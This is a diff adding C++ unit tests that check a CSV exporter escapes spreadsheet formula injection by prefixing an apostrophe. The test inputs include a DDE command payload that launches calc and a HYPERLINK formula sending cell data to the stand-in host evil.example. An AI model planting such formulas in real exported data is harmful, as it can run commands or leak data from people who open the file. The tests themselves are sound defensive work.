@@ -54,6 +54,34 @@ TEST(CsvFieldTest, QuotesOnlyWhatASpreadsheetWouldMisread) {
   }
 }
 
+TEST(CsvFieldTest, TextThatASpreadsheetWouldRunIsKeptAsText) {
+  struct Case {
+    std::string field;
+    std::string written;
+  } cases[] = {
+      {"=HYPERLINK(\"http://x\",\"y\")", "\"'=HYPERLINK(\"\"http://x\"\",\"\"y\"\")\""},
+      {"+1+1", "\"'+1+1\""},
+      {"-2+3", "\"'-2+3\""},
+      {"@SUM(A1:A2)", "\"'@SUM(A1:A2)\""},
+      {"\t=1", "\"'\t=1\""},
+      {"\r=1", "\"'\r=1\""},
+      {"=a,b", "\"'=a,b\""},
+      {"=", "\"'=\""},
+      // Everything else byte for byte, as appendCsvField writes it.
+      {"", ""},
+      {"a=b", "a=b"},
+      {"'=x", "'=x"},
+      {" =1", "\" =1\""},
+      {"\xEF\xBC\x9D" "1", "\xEF\xBC\x9D" "1"},  // U+FF1D, a full-width equals sign
+      {"report.pdf", "report.pdf"},
+  };
+  for (const Case& c : cases) {
+    std::string out;
+    appendCsvText(out, c.field);
+    EXPECT_EQ(out, c.written) << "field: " << c.field;
+  }
+}
+
 TEST(CsvFieldTest, RecordSeparatesWithCommasAndEndsWithLineFeedAlone) {
   std::string out;
   std::vector<std::string_view> fields = {"a", "", "b,c", ""};
@@ -134,6 +162,21 @@ TEST_F(ExportTest, MessageOfAnUnknownCodeIsQuotedWhenItBeginsWithABlank) {
   std::string out = run("en");
   EXPECT_NE(out.find(",Warning,a.pdf,/out/a.pdf,1234,2,56,\" no launcher\"\n"), std::string::npos)
       << out;
+}
+
+TEST_F(ExportTest, NamesAndMessagesNeverReachASpreadsheetAsFormulas) {
+  Event e = event("=STATUS()", "", "-1+1");
+  e.Time = "@now";
+  e.Job = "+cmd|' /C calc'!A0";
+  e.File = "=HYPERLINK(\"http://evil.example/?\"&A1,\"open\")";
+  e.Destination = "\t=1";
+  e.Bytes = -1;  // a count stays a number
+  writeFile(path(), encodeEvent(e) + "\n");
+  std::string out = run("en");
+  EXPECT_EQ(out.substr(out.find('\n') + 1),
+            "\"'@now\",\"'+cmd|' /C calc'!A0\",\"'=STATUS()\","
+            "\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"open\"\")\",\"'\t=1\",-1,2,56,"
+            "\"'-1+1\"\n");
 }
 
 TEST_F(ExportTest, BlankAndBrokenLinesAreLeftOut) {
